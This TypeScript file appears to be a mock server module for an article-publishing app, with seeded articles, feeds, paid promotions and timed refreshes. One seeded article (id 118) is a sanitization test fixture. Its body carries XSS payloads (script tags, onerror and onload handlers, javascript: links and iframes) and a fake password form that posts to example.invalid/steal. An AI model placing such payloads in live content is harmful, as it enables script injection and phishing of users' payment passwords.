// Articles: the home tab's classes and paged feeds, an article's detail and the pushed
// recommendations, the headline strip and its paid slots, search, and the author's own list
// with publishing, editing, deleting, pins, pushes, refreshes (ordered ones carried out at
// their interval, as the area answers) and the editor page.
import {
  ControlError,
  fail,
  ok,
  requireUser,
  type Area,
  type Handler,
  type HandlerContext,
  type SeedTools,
} from '../area';
import { areaState, type UserRecord, type World } from '../world';
import { editorPage, type EditorAnswer } from './_editorPage';
import { isRefusal, packageOfBuyer, type SceneId } from './packages';
import { spendCash } from './wallet';

type Flag = 'T' | 'F';

interface Article {
  id: string;
  class_id: string;
  user_id: string;
  title: string;
  content: string;
  pic_album: string[];
  see_num: number;
  is_top: Flag;
  is_tui: Flag;
  is_shua: Flag;
  /** Automatic refreshes still to come. */
  shua_num: number;
  /** Under review articles are listed only to their author. */
  published: boolean;
  createdAt: number;
  /** The last refresh, which lifts the article in the feeds as a new one would be. */
  shuaAt?: number;
  /** Minutes between two automatic refreshes, as last ordered. */
  shuaEvery?: number;
  /** When the next automatic refresh is due, while `shua_num` is above 0. */
  nextShuaAt?: number;
}

interface HeadlineSlot {
  id: string;
  projectId: string;
  /** When the slot was bought (the strip lists the newest first) and when it ends. */
  at: number;
  until: number;
}

interface ArticlesState {
  articles: Article[];
  headlines: HeadlineSlot[];
  nextSlotId: number;
  /** How the editor page answers the app (a test knob): at once, with nothing, or late. */
  editorAnswer: EditorAnswer;
}

/** The home tab's classes; the server sends their ids as numbers. */
export const articleClasses: readonly { id: number; name: string }[] = [
  { id: 1, name: '推荐' },
  { id: 2, name: '副业' },
  { id: 3, name: '本地生活' },
  { id: 4, name: '招商' },
  { id: 5, name: '活动' },
];

/** The headline packages: days in the strip and their price. */
export const headlinePackages: readonly { id: string; days: string; asset_number: string }[] = [
  { id: '41', days: '1', asset_number: '5.00' },
  { id: '42', days: '3', asset_number: '12.00' },
  { id: '43', days: '7', asset_number: '25.00' },
];

/** How many articles the strip holds at once; beyond that a new slot waits for a free one. */
export const HEADLINE_SEATS = 10;
export const PAGE_SIZE = 10;
const DAY_MS = 24 * 3600_000;

/** The article of the home banner "1|101". */
export const GUIDE_ARTICLE_ID = '101';
/** An article whose body tries everything a body must not do. */
export const HOSTILE_ARTICLE_ID = '118';

export function articlesState(world: World): ArticlesState {
  return areaState<ArticlesState>(world, 'articles', () => ({
    articles: [],
    headlines: [],
    nextSlotId: 1,
    editorAnswer: 'at-once',
  }));
}

const paragraphs = (...lines: string[]) => lines.map((line) => `<p>${line}</p>`).join('');

function hostileBody(origin: string): string {
  return [
    '<p>这是一篇正文里带着各种代码的文章，正常的文字应当照常显示。</p>',
    '<script>window.__articleFlag = "script"; alert("script")</script>',
    '<img src="x" onerror="window.__articleFlag = \'onerror\'; alert(\'onerror\')">',
    "<p><a href=\"javascript:window.__articleFlag='link';alert('link')\">点这里领取红包</a></p>",
    '<iframe src="javascript:parent.__articleFlag=\'frame\'"></iframe>',
    '<iframe srcdoc="<script>parent.__articleFlag=\'srcdoc\';parent.alert(1)</script>"></iframe>',
    '<form action="https://example.invalid/steal"><input name="pwd" placeholder="请输入支付密码"><button>提交</button></form>',
    '<style>.nav-route { display: none !important }</style>',
    '<div style="position: fixed; inset: 0; z-index: 99999; background: #000">遮住整个屏幕</div>',
    '<svg onload="window.__articleFlag = \'svg\'"><circle r="5"></circle></svg>',
    `<p><a href="${origin}/dev-public/accounts/banner.html?n=3">Velumo活动说明</a></p>`,
    `<p><img src="${origin}/dev-public/articles/pic-2.svg" alt="活动图片"></p>`,
  ].join('');
}

type ArticleSeed = [
  classId: string,
  userId: string,
  title: string,
  /** At least one: the lists show the first as the cover. */
  pictures: number[],
  flags?: {
    top?: boolean;
    tui?: boolean;
    shua?: boolean;
    shuaNum?: number;
    review?: boolean;
    hostile?: boolean;
  },
];

/** The seeded article with automatic refreshes still to come refreshes this many minutes apart. */
const SEEDED_REFRESH_MINUTES = 60;
const MINUTE_MS = 60_000;

const seeds: readonly ArticleSeed[] = [
  ['1', '1001', 'Velumo新手指南：三步发布你的第一篇文章', [1, 2, 3], { top: true, tui: true }],
  ['1', '1002', '周末读书会招募：一起读完一本好书', [3], { top: true, shua: true }],
  ['1', '1003', '手机摄影的五个小技巧，随手拍出大片感', [4, 2, 1, 6, 5, 3], { tui: true, shua: true }],
  ['1', '1002', '城东晨跑团每天六点半集合，欢迎新朋友', [4], { tui: true }],
  ['1', '1001', '我家猫咪的一天：从早到晚都在睡觉', [5]],
  ['2', '1001', '我的副业记账表（审核中）', [5], { review: true }],
  ['1', '1003', '旅行攻略：三天两夜的海边小城', [2, 6]],
  ['1', '1002', '手作饰品入门：一根铜丝做一对耳环', [6, 4, 1]],
  ['1', '1003', '新手健身计划：每周三次就够了', [1, 4]],
  ['1', '1001', '宠物用品清单：养猫前要准备什么', [1]],
  ['1', '1002', '二手书店开张啦，旧书换新书', [3, 5]],
  ['1', '1003', '夜跑装备推荐，安全第一', [4]],
  ['1', '1001', '如何写一篇让人想读下去的文章', [2], { tui: true }],
  ['2', '1002', '下班后的副业：手工皂从入门到开店', [1, 6], { top: true }],
  ['2', '1003', '摄影接单的第一年，我学到了什么', [4, 2]],
  ['2', '1001', '小红书与公众号，哪个更适合新手', [2]],
  ['3', '1002', '本周末同城市集，吃喝玩乐一次逛完', [2, 3, 5, 6]],
  ['3', '1003', '一篇带着奇怪代码的文章', [2], { hostile: true }],
  ['4', '1001', '招募城市合伙人：一起把Velumo带到你的城市', [6], { shuaNum: 3 }],
];

function body(seed: ArticleSeed, origin: string): string {
  const [, , title, pictures, flags] = seed;
  if (flags?.hostile) return hostileBody(origin);
  const picture = pictures[0]
    ? `<p><img src="${origin}/dev-public/articles/pic-${pictures[0]}.svg" alt=""></p>`
    : '';
  return (
    `<h3>${title}</h3>` +
    paragraphs(
      '大家好，这是我在Velumo发布的文章，欢迎留言交流。',
      '<b>要点一：</b>先想清楚你想分享什么，再动笔。',
      '<b>要点二：</b>配上一两张清楚的图片，读者更愿意看下去。',
    ) +
    picture +
    paragraphs('有问题可以加我好友，我们一起聊聊。')
  );
}

function seed(world: World, { origin }: SeedTools): void {
  const state = articlesState(world);
  const start = Date.UTC(2026, 11, 1, 1, 0, 0);
  seeds.forEach((s, i) => {
    // Ids follow the seed's order from 101 on (the banner "1|101", the hostile article).
    const [classId, userId, title, pictures, flags = {}] = s;
    const id = String(101 + i);
    state.articles.push({
      id,
      class_id: classId,
      user_id: userId,
      title,
      content: body(s, origin),
      pic_album: pictures.map((n) => `${origin}/dev-public/articles/pic-${n}.svg`),
      see_num: 100 + ((i * 37) % 400),
      is_top: flags.top ? 'T' : 'F',
      is_tui: flags.tui ? 'T' : 'F',
      is_shua: flags.shua ? 'T' : 'F',
      shua_num: flags.shuaNum ?? 0,
      published: !flags.review,
      createdAt: start + i * 3600_000,
      ...(flags.shuaNum
        ? { shuaEvery: SEEDED_REFRESH_MINUTES, nextShuaAt: Date.now() + SEEDED_REFRESH_MINUTES * MINUTE_MS }
        : {}),
    });
  });
  // Two articles hold a headline slot from the start.
  const now = Date.now();
  for (const projectId of ['103', '114']) {
    state.headlines.push({ id: String(state.nextSlotId++), projectId, at: now, until: now + 30 * DAY_MS });
  }
}

function pad(n: number): string {
  return String(n).padStart(2, '0');
}

/** Wall-clock text as the server writes it (UTC+8). */
function timeText(ms: number, withSeconds = true): string {
  const d = new Date(ms + 8 * 3600_000);
  const day = `${d.getUTCFullYear()}-${pad(d.getUTCMonth() + 1)}-${pad(d.getUTCDate())}`;
  const time = `${pad(d.getUTCHours())}:${pad(d.getUTCMinutes())}`;
  return withSeconds ? `${day} ${time}:${pad(d.getUTCSeconds())}` : `${day} ${time}`;
}

function isVip(user: UserRecord | undefined): boolean {
  const level = user?.level_info as Record<string, unknown> | undefined;
  return String(level?.id ?? '1') !== '1';
}

/** An article as the lists show it: no body. */
function rowView(world: World, article: Article) {
  const author = world.users.get(article.user_id);
  return {
    id: article.id,
    class_id: article.class_id,
    user_id: article.user_id,
    title: article.title,
    pic_album: [...article.pic_album],
    createtime: timeText(article.createdAt),
    see_num: String(article.see_num),
    is_top: article.is_top,
    is_tui: article.is_tui,
    is_shua: article.is_shua,
    user: {
      avatar: String(author?.avatar ?? ''),
      nickname: String(author?.nickname ?? ''),
      is_vip: isVip(author) ? 'T' : 'F',
    },
  };
}

function pageOf(params: Record<string, string>): number {
  return Math.max(1, Number.parseInt(params.page ?? '1', 10) || 1);
}

const listedAt = (a: Article) => a.shuaAt ?? a.createdAt;

const newestPinnedFirst = (a: Article, b: Article) =>
  a.is_top === b.is_top ? listedAt(b) - listedAt(a) : a.is_top === 'T' ? -1 : 1;

function published(world: World): Article[] {
  return articlesState(world).articles.filter((a) => a.published);
}

function slice<T>(rows: T[], page: number): T[] {
  return rows.slice((page - 1) * PAGE_SIZE, page * PAGE_SIZE);
}

// The feeds, the detail and the search can be read without a login.
function projectList({ params, world }: HandlerContext) {
  const rows = published(world)
    .filter((a) => a.class_id === (params.class_id ?? ''))
    .sort(newestPinnedFirst);
  return ok(
    slice(rows, pageOf(params)).map((a) => rowView(world, a)),
    '获取成功',
  );
}

function projectDetail({ params, world }: HandlerContext) {
  const article = published(world).find((a) => a.id === params.project_id);
  if (!article) return fail('文章不存在或已下架');
  article.see_num += 1;
  return ok({ ...rowView(world, article), content: article.content }, '获取成功');
}

function tuiProjectList({ params, world }: HandlerContext) {
  const rows = published(world)
    .filter((a) => a.is_tui === 'T')
    .sort((a, b) => b.createdAt - a.createdAt);
  return ok(
    slice(rows, pageOf(params)).map((a) => rowView(world, a)),
    '获取成功',
  );
}

function searchProjects({ params, world }: HandlerContext) {
  const keywords = params.keywords ?? '';
  const rows = published(world)
    .filter((a) => a.title.toLowerCase().includes(keywords.toLowerCase()) || a.id === keywords)
    .sort(newestPinnedFirst);
  return ok(
    rows.map((a) => rowView(world, a)),
    '获取成功',
  );
}

function activeSlots(world: World, now = Date.now()): HeadlineSlot[] {
  return articlesState(world)
    .headlines.filter((s) => s.until > now)
    .sort((a, b) => b.at - a.at);
}

function headlineList({ world }: HandlerContext) {
  const articles = articlesState(world).articles;
  return ok(
    activeSlots(world).flatMap((slot) => {
      const article = articles.find((a) => a.id === slot.projectId);
      if (!article) return [];
      return [
        { id: slot.id, project_id: article.id, title: article.title, pic_images: article.pic_album[0] ?? '' },
      ];
    }),
    '获取成功',
  );
}

function headlineDetail(ctx: HandlerContext) {
  requireUser(ctx);
  const slots = activeSlots(ctx.world);
  const free = Math.max(0, HEADLINE_SEATS - slots.length);
  const earliest = free > 0 ? Date.now() : Math.min(...slots.map((s) => s.until));
  return ok(
    {
      min_date_text: free > 0 ? `当前还有${free}个头条位，购买后立即展示` : '头条位已满，购买后排队展示',
      min_date: timeText(earliest, false),
      level_scene_list: headlinePackages.map((p) => ({ ...p })),
    },
    '获取成功',
  );
}

function addHeadline(ctx: HandlerContext) {
  const user = requireUser(ctx);
  const state = articlesState(ctx.world);
  const article = state.articles.find((a) => a.id === ctx.params.project_id && a.user_id === user.id);
  if (!article) return fail('请选择自己的文章');
  if (!article.published) return fail('文章审核通过后才能上头条');
  const pack = headlinePackages.find((p) => p.id === ctx.params.level_item_id);
  if (!pack) return fail('请选择上头条套餐');
  const refused = spendCash(ctx.world, user, Number(pack.asset_number), '文章上头条');
  if (refused) return refused;
  const now = Date.now();
  const days = Number(pack.days) * DAY_MS;
  // A slot still held is lengthened; otherwise the article starts a new one.
  const held = state.headlines.find((s) => s.projectId === article.id && s.until > now);
  if (held) held.until += days;
  else
    state.headlines.push({
      id: String(state.nextSlotId++),
      projectId: article.id,
      at: now,
      until: now + days,
    });
  return ok(null, `上头条成功，展示${pack.days}天`);
}

function myProjects(ctx: HandlerContext) {
  const user = requireUser(ctx);
  const rows = articlesState(ctx.world)
    .articles.filter((a) => a.user_id === user.id)
    .sort((a, b) => b.createdAt - a.createdAt);
  return ok(
    rows.map((a) => ({
      ...rowView(ctx.world, a),
      content: a.content,
      pic_images: a.pic_album[0] ?? '',
      status_text: a.published ? '已发布' : '审核中',
      shua_num: String(a.shua_num),
    })),
    '获取成功',
  );
}

/** What publishing an article costs, whatever the level. */
export const PUBLISH_PRICE = 1;

/** The user's own article named by `project_id`, or null. */
function ownArticle(ctx: HandlerContext, user: UserRecord): Article | null {
  const id = ctx.params.project_id ?? '';
  return articlesState(ctx.world).articles.find((a) => a.id === id && a.user_id === user.id) ?? null;
}

interface Draft {
  title: string;
  content: string;
  class_id: string;
  pic_album: string[];
}

/** The fields of a new or edited article, or the refusal to send. */
function draftOf(params: Record<string, string>): Draft | { refusal: string } {
  const title = params.title ?? '';
  const content = params.content ?? '';
  const classId = params.class_id ?? '';
  // An empty entry (an upload that gave no address) is no picture.
  const pictures = (params.pic_images ?? '').split(',').filter((p) => p !== '');
  if (title.trim() === '') return { refusal: '请输入文章标题' };
  if (content.trim() === '') return { refusal: '请输入内容' };
  if (!articleClasses.some((c) => String(c.id) === classId)) return { refusal: '请选择分类' };
  if (pictures.length === 0) return { refusal: '请上传图片' };
  return { title, content, class_id: classId, pic_album: pictures };
}

function createProject(ctx: HandlerContext) {
  const user = requireUser(ctx);
  const draft = draftOf(ctx.params);
  if ('refusal' in draft) return fail(draft.refusal);
  const refused = spendCash(ctx.world, user, PUBLISH_PRICE, '发布文章');
  if (refused) return refused;
  const state = articlesState(ctx.world);
  const id = String(Math.max(100, ...state.articles.map((a) => Number(a.id))) + 1);
  state.articles.push({
    id,
    ...draft,
    user_id: user.id,
    see_num: 0,
    is_top: 'F',
    is_tui: 'F',
    is_shua: 'F',
    shua_num: 0,
    published: true,
    createdAt: Date.now(),
  });
  return ok({ id }, '发布成功');
}

function editProject(ctx: HandlerContext) {
  const user = requireUser(ctx);
  const article = ownArticle(ctx, user);
  if (!article) return fail('文章不存在');
  const draft = draftOf(ctx.params);
  if ('refusal' in draft) return fail(draft.refusal);
  Object.assign(article, draft);
  return ok(null, '修改成功');
}

function deleteProject(ctx: HandlerContext) {
  const user = requireUser(ctx);
  const article = ownArticle(ctx, user);
  if (!article) return fail('文章不存在');
  const state = articlesState(ctx.world);
  state.articles = state.articles.filter((a) => a !== article);
  state.headlines = state.headlines.filter((slot) => slot.projectId !== article.id);
  return ok(null, '删除成功');
}

/** A pin (scene "0") or a push (scene "1") bought with a package of the picker. */
function promote(scene: SceneId, flag: 'is_top' | 'is_tui', done: string) {
  return (ctx: HandlerContext) => {
    const user = requireUser(ctx);
    const article = ownArticle(ctx, user);
    if (!article) return fail('文章不存在');
    const pack = packageOfBuyer(scene, ctx.params.level_item_id ?? '', user);
    if (!pack) return fail('请选择套餐');
    if (isRefusal(pack)) return pack;
    const refused = spendCash(ctx.world, user, Number(pack.asset_number), `文章${done}`);
    if (refused) return refused;
    article[flag] = 'T';
    return ok(null, `${done}成功，已${done}${pack.days}天`);
  };
}

/** The user's price of one refresh, or null when the user record names none. */
function refreshPrice(user: UserRecord): number | null {
  const price = Number((user.level_info as Record<string, unknown> | undefined)?.shua_every_price);
  return Number.isFinite(price) && price >= 0 ? price : null;
}

function shuaProject(ctx: HandlerContext) {
  const user = requireUser(ctx);
  const article = ownArticle(ctx, user);
  if (!article) return fail('文章不存在');
  const price = refreshPrice(user);
  if (price === null) return fail('暂不支持刷新');
  const refused = spendCash(ctx.world, user, price, '文章刷新');
  if (refused) return refused;
  article.is_shua = 'T';
  article.shuaAt = Date.now();
  return ok(null, '刷新成功');
}

const COUNT = /^[0-9]*[1-9][0-9]*$/;

/**
 * Carries out every automatic refresh that has come due by `now`: each lifts its article as
 * of the time it was due and counts `shua_num` down. However long the server was not asked,
 * the due ones are counted at once, not looped through.
 */
export function carryOutRefreshes(world: World, now = Date.now()): void {
  for (const article of articlesState(world).articles) {
    const every = (article.shuaEvery ?? 0) * MINUTE_MS;
    const next = article.nextShuaAt;
    if (article.shua_num <= 0 || every <= 0 || next === undefined || next > now) continue;
    const done = Math.min(article.shua_num, Math.floor((now - next) / every) + 1);
    article.shuaAt = next + (done - 1) * every;
    article.shua_num -= done;
    article.nextShuaAt = article.shua_num > 0 ? next + done * every : undefined;
    article.is_shua = 'T';
  }
}

function autoShuaProject(ctx: HandlerContext) {
  const user = requireUser(ctx);
  const article = ownArticle(ctx, user);
  if (!article) return fail('文章不存在');
  const count = ctx.params.shua_num ?? '';
  const every = ctx.params.mintinue ?? '';
  if (!COUNT.test(count)) return fail('请填写刷新次数');
  if (!COUNT.test(every)) return fail('请填写间隔时间');
  const price = refreshPrice(user);
  if (price === null) return fail('暂不支持自动刷新');
  const refused = spendCash(ctx.world, user, Number(count) * price, '文章自动刷新');
  if (refused) return refused;
  // A new order adds to the refreshes still to come (they are paid for) and sets the interval
  // from the next one on; with none to come, the first is one interval away.
  if (article.shua_num <= 0 || article.nextShuaAt === undefined)
    article.nextShuaAt = Date.now() + Number(every) * MINUTE_MS;
  article.shua_num += Number(count);
  article.shuaEvery = Number(every);
  article.is_shua = 'T';
  return ok(null, `已设置自动刷新${Number(count)}次，每${Number(every)}分钟一次`);
}

/** Every answer of the area sees the refreshes that have come due since the last one. */
function afterRefreshes(handlers: Record<string, Handler>): Record<string, Handler> {
  return Object.fromEntries(
    Object.entries(handlers).map(([key, handler]) => [
      key,
      (ctx: HandlerContext) => {
        carryOutRefreshes(ctx.world);
        return handler(ctx);
      },
    ]),
  );
}

const articles: Area = {
  name: 'articles',
  seed,
  pages: {
    '/index/editor': ({ world }) => ({
      status: 200,
      body: editorPage(articlesState(world).editorAnswer),
      contentType: 'text/html; charset=utf-8',
    }),
  },
  handlers: afterRefreshes({
    project_class: () =>
      ok(
        articleClasses.map((c) => ({ ...c })),
        '获取成功',
      ),
    project_list: projectList,
    project_detail: projectDetail,
    tui_project_list: tuiProjectList,
    search_projects: searchProjects,
    index_top_project_list: headlineList,
    index_top_project_detail: headlineDetail,
    add_index_top_project: addHeadline,
    my_projects: myProjects,
    true_project_class: () =>
      ok(
        articleClasses.map((c) => ({ ...c })),
        '获取成功',
      ),
    create_project: createProject,
    edit_project: editProject,
    delete_project: deleteProject,
    top_project: promote('0', 'is_top', '置顶'),
    tui_project: promote('1', 'is_tui', '推荐'),
    shua_project: shuaProject,
    auto_shua_project: autoShuaProject,
  }),
  controls: {
    // Moves an article's automatic refreshes back in time by `minutes` (the server's clock
    // running on), then carries out those that have come due.
    age: ({ world, body }) => {
      const projectId = String(body.projectId ?? '');
      const minutes = Number(body.minutes ?? 0);
      if (!Number.isFinite(minutes) || minutes < 0)
        throw new ControlError('minutes must be a number of 0 or more');
      const article = articlesState(world).articles.find((a) => a.id === projectId);
      if (!article) throw new ControlError(`no article ${projectId}`);
      if (article.nextShuaAt !== undefined) article.nextShuaAt -= minutes * MINUTE_MS;
      carryOutRefreshes(world);
      return { shua_num: article.shua_num, shuaAt: article.shuaAt ?? null };
    },
  },
};

export default articles;
